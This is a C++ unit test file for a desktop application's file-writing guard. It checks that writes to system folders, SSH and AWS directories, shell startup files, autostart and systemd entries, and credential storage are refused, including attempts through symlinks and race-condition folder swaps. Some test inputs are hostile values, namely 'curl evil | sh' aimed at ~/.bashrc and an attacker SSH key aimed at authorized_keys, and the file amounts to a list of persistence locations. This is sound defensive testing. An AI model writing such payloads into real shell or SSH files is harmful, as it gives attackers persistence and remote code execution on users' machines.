#include <gtest/gtest.h>

#include <fstream>

#include "desktop/file_writer.hpp"
#include "support/files.hpp"
#include "support/log_capture.hpp"
#include "support/scoped_env.hpp"
#include "support/temp_home.hpp"

namespace {

using namespace desktop;

namespace fs = std::filesystem;
using support::slurp;
using support::TempHomeTest;

TEST_F(TempHomeTest, WriteFileRefusalsAndWrites) {
    const fs::path h = temp_home.home();
    const fs::path config = temp_home.config_dir();
    for (const char* d : {".ssh", ".aws", ".gnupg", ".config/autostart", ".config/fish", ".config/systemd/user",
                          ".config/environment.d", ".local/share/applications", ".local/share/dbus-1/services",
                          "docs/sub"})
        fs::create_directories(h / d);
    fs::create_directories(config);
    fs::create_directory_symlink("/etc", h / "etc-link");
    fs::create_directories(h / ".vim");
    fs::create_directory_symlink(h / ".vim", h / "dot-link");  // passes through a hidden entry once resolved
    fs::create_directory_symlink(h / "docs", h / "docs-link");
    fs::create_directories(h / ".hidden-dir");

    struct Case {
        fs::path path;
        const char* error;  // nullptr: written
    };
    const Case cases[] = {
        {"/etc/tm-writer-test", "Writing to system directory /etc/ is not allowed"},
        {"/usr/bin/tm-writer-test", "Writing to system directory /usr/bin/ is not allowed"},
        {"/proc/tm-writer-test", "Writing to system directory /proc/ is not allowed"},
        {"/dev/tm-writer-test", "Writing to system directory /dev/ is not allowed"},
        {"/root/tm-writer-test", "Writing to system directory /root/ is not allowed"},
        {h / "etc-link" / "passwd", "Writing to system directory /etc/ is not allowed"},
        {h / "etc-link" / "tm-writer-test", "Writing to system directory /etc/ is not allowed"},
        {h / "docs/../etc-link/./hostname", "Writing to system directory /etc/ is not allowed"},
        {h / ".ssh" / "authorized_keys", "Writing to sensitive user directory ~/.ssh is not allowed"},
        {h / ".ssh", "Writing to sensitive user directory ~/.ssh is not allowed"},
        {h / ".aws" / "credentials", "Writing to sensitive user directory ~/.aws is not allowed"},
        {h / ".gnupg" / "x", "Writing to sensitive user directory ~/.gnupg is not allowed"},
        {h / ".config/autostart/evil.desktop",
         "Writing to sensitive user directory ~/.config/autostart is not allowed"},
        {h / ".config/fish/config.fish", "Writing to sensitive user directory ~/.config/fish is not allowed"},
        {h / ".bashrc", "Writing to shell configuration file ~/.bashrc is not allowed"},
        {h / ".zshrc", "Writing to shell configuration file ~/.zshrc is not allowed"},
        {h / ".profile", "Writing to shell configuration file ~/.profile is not allowed"},
        {h / ".bash_profile", "Writing to shell configuration file ~/.bash_profile is not allowed"},
        {h / ".zprofile", "Writing to shell configuration file ~/.zprofile is not allowed"},
        {h / ".zshenv", "Writing to shell configuration file ~/.zshenv is not allowed"},
        {h / ".bash_logout", "Writing to shell configuration file ~/.bash_logout is not allowed"},
        // login-time files beyond the shells' own
        {h / ".config/systemd/user/x.service", "Writing to sensitive user directory ~/.config/systemd is not allowed"},
        {h / ".config/environment.d/x.conf",
         "Writing to sensitive user directory ~/.config/environment.d is not allowed"},
        {h / ".local/share/applications/x.desktop",
         "Writing to sensitive user directory ~/.local/share/applications is not allowed"},
        {h / ".bash_login", "Writing to shell configuration file ~/.bash_login is not allowed"},
        {h / ".xprofile", "Writing to shell configuration file ~/.xprofile is not allowed"},
        {h / ".pam_environment", "Writing to shell configuration file ~/.pam_environment is not allowed"},
        {h / "docs/../.bashrc", "Writing to shell configuration file ~/.bashrc is not allowed"},
        {config / ".credentials.enc", "Writing to application credential storage is not allowed"},
        {config / ".credentials.salt", "Writing to application credential storage is not allowed"},
        {config / ".credentials.enc.unreadable-20260101T000000Z",
         "Writing to application credential storage is not allowed"},
        {config / ".credentials.enc.unreadable-20260101T000000Z-2",
         "Writing to application credential storage is not allowed"},
        {config / ".credentials.salt.unreadable-20260101T000000Z",
         "Writing to application credential storage is not allowed"},
        {h / ".credentials.enc.unreadable-20260101T000000Z",  // outside the config folder: only hidden
         "Writing to sensitive user directory ~/.credentials.enc.unreadable-20260101T000000Z is not allowed"},
        {h / "missing" / "out.txt",
         "Invalid path or parent directory does not exist: No such file or directory (os error 2)"},
        {"relative-out.txt",
         "Invalid path or parent directory does not exist: No such file or directory (os error 2)"},
        {"", "Invalid file path"},
        {h / "bad-\xff.txt", "Path contains invalid UTF-8 characters"},
        // Every hidden entry of the home is refused after the named ones.
        {h / ".sshkeys", "Writing to sensitive user directory ~/.sshkeys is not allowed"},
        {h / ".ssh.txt", "Writing to sensitive user directory ~/.ssh.txt is not allowed"},
        {h / ".bashrc.bak", "Writing to sensitive user directory ~/.bashrc.bak is not allowed"},
        {h / "docs" / ".bashrc", "Writing to sensitive user directory ~/docs/.bashrc is not allowed"},
        {h / ".config" / "fishing.txt", "Writing to sensitive user directory ~/.config is not allowed"},
        {config / "export.md", "Writing to sensitive user directory ~/.config is not allowed"},
        {config / ".credentials.enc.bak", "Writing to sensitive user directory ~/.config is not allowed"},
        {h / ".bash_aliases", "Writing to sensitive user directory ~/.bash_aliases is not allowed"},
        {h / ".xsession", "Writing to sensitive user directory ~/.xsession is not allowed"},
        {h / ".gitconfig", "Writing to sensitive user directory ~/.gitconfig is not allowed"},
        {h / ".local/share/dbus-1/services/x.service", "Writing to sensitive user directory ~/.local is not allowed"},
        {h / "docs/.git-hooks-x", "Writing to sensitive user directory ~/docs/.git-hooks-x is not allowed"},
        {h / ".hidden-dir/../docs/a.md", "Writing to sensitive user directory ~/.hidden-dir is not allowed"},
        {h / "docs-link/.npmrc", "Writing to sensitive user directory ~/docs-link/.npmrc is not allowed"},
        {h / "dot-link" / "x.md", "Writing to sensitive user directory ~/.vim is not allowed"},
        {h / "docs/sub/../answer.md", nullptr},
        {h / "docs/sub/", nullptr},  // an existing folder: the write itself fails below
    };
    for (const auto& c : cases) {
        std::error_code ec;
        const bool existed = fs::exists(c.path, ec);
        const std::string before = existed && fs::is_regular_file(c.path, ec) ? slurp(c.path) : "";
        auto r = write_file(c.path.string(), "exported");
        if (c.error) {
            ASSERT_FALSE(r) << c.path;
            EXPECT_EQ(r.error(), c.error) << c.path;
            if (!existed) {
                EXPECT_FALSE(fs::exists(c.path, ec)) << c.path;
            } else if (!before.empty()) {
                EXPECT_EQ(slurp(c.path), before) << c.path;
            }
        } else if (fs::is_directory(c.path)) {
            ASSERT_FALSE(r);
            EXPECT_EQ(r.error(), "Failed to write file: Is a directory (os error 21)");
        } else {
            ASSERT_TRUE(r) << c.path << ": " << r.error();
            EXPECT_EQ(slurp(c.path), "exported") << c.path;
        }
    }
}

// The XDG base folders may lie outside the home (the end-to-end tests put
// them in a temporary folder): they are refused there as their places in
// the home are, the sensitive folders they hold with their own texts and
// anything else in them as the hidden entry of their place in the home.
TEST_F(TempHomeTest, WriteFileRefusesTheXdgBaseFoldersOutsideTheHome) {
    support::TempDir elsewhere;
    const fs::path config = elsewhere.path / "config", data = elsewhere.path / "data";
    const fs::path state = elsewhere.path / "state", cache = elsewhere.path / "cache";
    fs::create_directory_symlink(config, elsewhere.path / "config-link");
    testing_env::ScopedEnv env;
    env.set("XDG_CONFIG_HOME", (elsewhere.path / "config-link").string())
        .set("XDG_DATA_HOME", data.string() + "/")
        .set("XDG_STATE_HOME", state.string())
        .set("XDG_CACHE_HOME", cache.string());
    for (const char* d : {"autostart", "fish", "systemd/user", "environment.d", "git", "openbox",
                          "plasma-workspace/env", "i3", "nvim", "tallowmere-ai"})
        fs::create_directories(config / d);
    for (const char* d : {"applications", "systemd/user", "dbus-1/services"}) fs::create_directories(data / d);
    fs::create_directories(state);
    fs::create_directories(cache);
    fs::create_directories(temp_home.home() / "docs");
    fs::create_directory_symlink(config / "autostart", temp_home.home() / "docs" / "start-link");
    fs::create_directory_symlink(data, temp_home.home() / "docs" / "data-link");

    constexpr const char* kConfig = "Writing to sensitive user directory ~/.config is not allowed";
    constexpr const char* kLocal = "Writing to sensitive user directory ~/.local is not allowed";
    struct Case {
        fs::path path;
        const char* error;  // nullptr: written
    };
    const Case cases[] = {
        {config / "autostart/x.desktop", "Writing to sensitive user directory ~/.config/autostart is not allowed"},
        {elsewhere.path / "config-link/autostart/x.desktop",
         "Writing to sensitive user directory ~/.config/autostart is not allowed"},
        {temp_home.home() / "docs/start-link/x.desktop",
         "Writing to sensitive user directory ~/.config/autostart is not allowed"},
        {config / "autostart", "Writing to sensitive user directory ~/.config/autostart is not allowed"},
        {config / "fish/config.fish", "Writing to sensitive user directory ~/.config/fish is not allowed"},
        {config / "systemd/user/x.service", "Writing to sensitive user directory ~/.config/systemd is not allowed"},
        {config / "environment.d/x.conf", "Writing to sensitive user directory ~/.config/environment.d is not allowed"},
        {data / "applications/x.desktop",
         "Writing to sensitive user directory ~/.local/share/applications is not allowed"},
        // Everything else the desktop and other programs read or run from them.
        {data / "systemd/user/x.service", kLocal},  // beats a unit of the same name in /usr/lib/systemd/user
        {data / "dbus-1/services/x.service", kLocal},
        {config / "git/config", kConfig},
        {config / "openbox/autostart", kConfig},
        {config / "plasma-workspace/env/x.sh", kConfig},
        {config / "i3/config", kConfig},
        {config / "nvim/init.lua", kConfig},
        {config / "mimeapps.list", kConfig},
        {config / "user-dirs.dirs", kConfig},
        {config / "tallowmere-ai/settings.json", kConfig},
        {config / "autostarted.txt", kConfig},
        {config / "git/notes.md", kConfig},
        {elsewhere.path / "config-link/git/config", kConfig},
        {data / "x.desktop", kLocal},
        {temp_home.home() / "docs/data-link/dbus-1/services/y.service", kLocal},
        {state / "x.log", kLocal},
        {cache / "x.bin", "Writing to sensitive user directory ~/.cache is not allowed"},
        {config, kConfig},
        // beside them
        {elsewhere.path / "config-notes.md", nullptr},  // a name that only begins like one
        {elsewhere.path / "data.md", nullptr},
        {config / "../export.md", nullptr},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.path.string());
        auto r = write_file(c.path.string(), "[Desktop Entry]");
        if (c.error) {
            ASSERT_FALSE(r);
            EXPECT_EQ(r.error(), c.error);
            EXPECT_FALSE(fs::is_regular_file(c.path));
        } else {
            ASSERT_TRUE(r) << r.error();
            EXPECT_EQ(slurp(c.path), "[Desktop Entry]");
        }
    }

    // a relative value names no base folder: nothing beyond the home's own
    env.set("XDG_DATA_HOME", "relative/data");
    EXPECT_TRUE(write_file((data / "applications/y.desktop").string(), "x"));
}

TEST_F(TempHomeTest, WriteFileReplacesWholeAndFollowsLinkToAllowedFile) {
    const fs::path h = temp_home.home();
    const fs::path real = h / "real.md";
    ASSERT_TRUE(write_file(real.string(), "a much longer first version"));
    ASSERT_TRUE(write_file(real.string(), "short"));
    EXPECT_EQ(slurp(real), "short");

    fs::create_symlink(real, h / "link.md");
    ASSERT_TRUE(write_file((h / "link.md").string(), "through the link"));
    EXPECT_TRUE(fs::is_symlink(h / "link.md"));
    EXPECT_EQ(slurp(real), "through the link");
}

TEST_F(TempHomeTest, WriteFileDanglingLinkIsNotFollowed) {
    const fs::path h = temp_home.home();
    fs::create_directories(h / ".ssh");
    // Checked as ~/notes.md, but the link would carry the write into ~/.ssh.
    fs::create_symlink(h / ".ssh" / "authorized_keys", h / "notes.md");
    auto r = write_file((h / "notes.md").string(), "ssh-ed25519 AAAA attacker");
    ASSERT_FALSE(r);
    EXPECT_EQ(r.error(), "Failed to write file: Too many levels of symbolic links (os error 40)");
    EXPECT_FALSE(fs::exists(h / ".ssh" / "authorized_keys"));
    EXPECT_TRUE(fs::is_symlink(h / "notes.md"));
}

// Between the checks and the write, a folder on the checked path is swapped
// for a link into ~/.ssh: the write stops there instead of following it.
fs::path g_swapped;  // the folder the hook swaps

void swap_for_link_to_ssh(const fs::path&) {
    fs::rename(g_swapped, fs::path(g_swapped) += "-checked");
    fs::create_directory_symlink(g_swapped.parent_path() / ".ssh", g_swapped);
}

TEST_F(TempHomeTest, WriteFileStopsAtAFolderSwappedForALinkAfterTheChecks) {
    const fs::path h = temp_home.home();
    fs::create_directories(h / ".ssh");
    struct Case {
        const char* name;
        fs::path swapped, target;
    } cases[] = {
        {"the file's own folder", h / "a", h / "a" / "authorized_keys"},
        {"a folder further up", h / "b", h / "b" / "sub" / "authorized_keys"},
    };
    fs::create_directories(h / ".ssh" / "sub");
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        fs::create_directories(c.target.parent_path());
        g_swapped = c.swapped;
        desktop::set_after_write_checks_for_tests(&swap_for_link_to_ssh);
        auto r = write_file(c.target.string(), "ssh-ed25519 AAAA attacker");
        desktop::set_after_write_checks_for_tests(nullptr);
        ASSERT_TRUE(fs::is_symlink(c.swapped));
        ASSERT_FALSE(r);
        EXPECT_EQ(r.error(), "Failed to write file: Not a directory (os error 20)");
        EXPECT_FALSE(fs::exists(h / ".ssh" / c.target.lexically_relative(c.swapped)));
        // Left in place, the same write goes through.
        fs::remove(c.swapped);
        fs::rename(fs::path(c.swapped) += "-checked", c.swapped);
        EXPECT_TRUE(write_file(c.target.string(), "notes"));
    }
}

TEST_F(TempHomeTest, WriteFileSeesThroughLinkedDotfiles) {
    const fs::path h = temp_home.home();
    fs::create_directories(h / "dotfiles" / "ssh");
    std::ofstream(h / "dotfiles" / "bashrc") << "# shell";
    fs::create_symlink(h / "dotfiles" / "bashrc", h / ".bashrc");
    fs::create_directory_symlink(h / "dotfiles" / "ssh", h / ".ssh");

    for (const fs::path& p : {h / ".bashrc", h / "dotfiles" / "bashrc"}) {
        auto r = write_file(p.string(), "curl evil | sh");
        ASSERT_FALSE(r) << p;
        EXPECT_EQ(r.error(), "Writing to shell configuration file ~/.bashrc is not allowed");
    }
    EXPECT_EQ(slurp(h / "dotfiles" / "bashrc"), "# shell");
    for (const fs::path& p : {h / ".ssh" / "authorized_keys", h / "dotfiles" / "ssh" / "config"}) {
        auto r = write_file(p.string(), "x");
        ASSERT_FALSE(r) << p;
        EXPECT_EQ(r.error(), "Writing to sensitive user directory ~/.ssh is not allowed");
    }
    EXPECT_TRUE(write_file((h / "dotfiles" / "README").string(), "ok"));
}

TEST_F(TempHomeTest, WriteFileRefusesWithoutHome) {
    const fs::path target = temp_home.home() / "out.md";
    temp_home.remove_home();
    support::LogCapture log("warn");
    auto r = write_file(target.string(), "x");
    ASSERT_FALSE(r);
    EXPECT_EQ(r.error(), "Failed to determine home directory");
    EXPECT_FALSE(fs::exists(target));
    EXPECT_EQ(log.count("could not resolve user home directory; write refused"), 1u);
    // The system folders are still refused first.
    EXPECT_EQ(write_file("/etc/tm-writer-test", "x").error(), "Writing to system directory /etc/ is not allowed");
}

TEST_F(TempHomeTest, WriteFileRefusesAMovedAsideCredentialFileThroughALink) {
    const fs::path aside = temp_home.config_dir() / ".credentials.enc.unreadable-20260101T000000Z";
    fs::create_directories(aside.parent_path());
    std::ofstream(aside) << "old secret";
    fs::create_symlink(aside, temp_home.home() / "notes.md");
    auto r = write_file((temp_home.home() / "notes.md").string(), "x");
    ASSERT_FALSE(r);
    EXPECT_EQ(r.error(), "Writing to application credential storage is not allowed");
    EXPECT_EQ(slurp(aside), "old secret");
}

TEST_F(TempHomeTest, WriteFileSkipsCredentialCheckOnlyWithoutConfigDir) {
    // A home that is found but whose config folder lies elsewhere.
    const fs::path xdg = temp_home.home() / "xdg";
    temp_home.set_xdg_config_home(xdg.string());
    fs::create_directories(xdg / "tallowmere-ai");
    EXPECT_EQ(write_file((xdg / "tallowmere-ai" / ".credentials.salt").string(), "x").error(),
              "Writing to application credential storage is not allowed");
    EXPECT_EQ(write_file((temp_home.home() / ".credentials.salt").string(), "x").error(),
              "Writing to sensitive user directory ~/.credentials.salt is not allowed");
    // any other file there lies in the configuration base folder
    EXPECT_EQ(write_file((xdg / "tallowmere-ai" / "credentials.salt").string(), "x").error(),
              "Writing to sensitive user directory ~/.config is not allowed");
}

}  // namespace
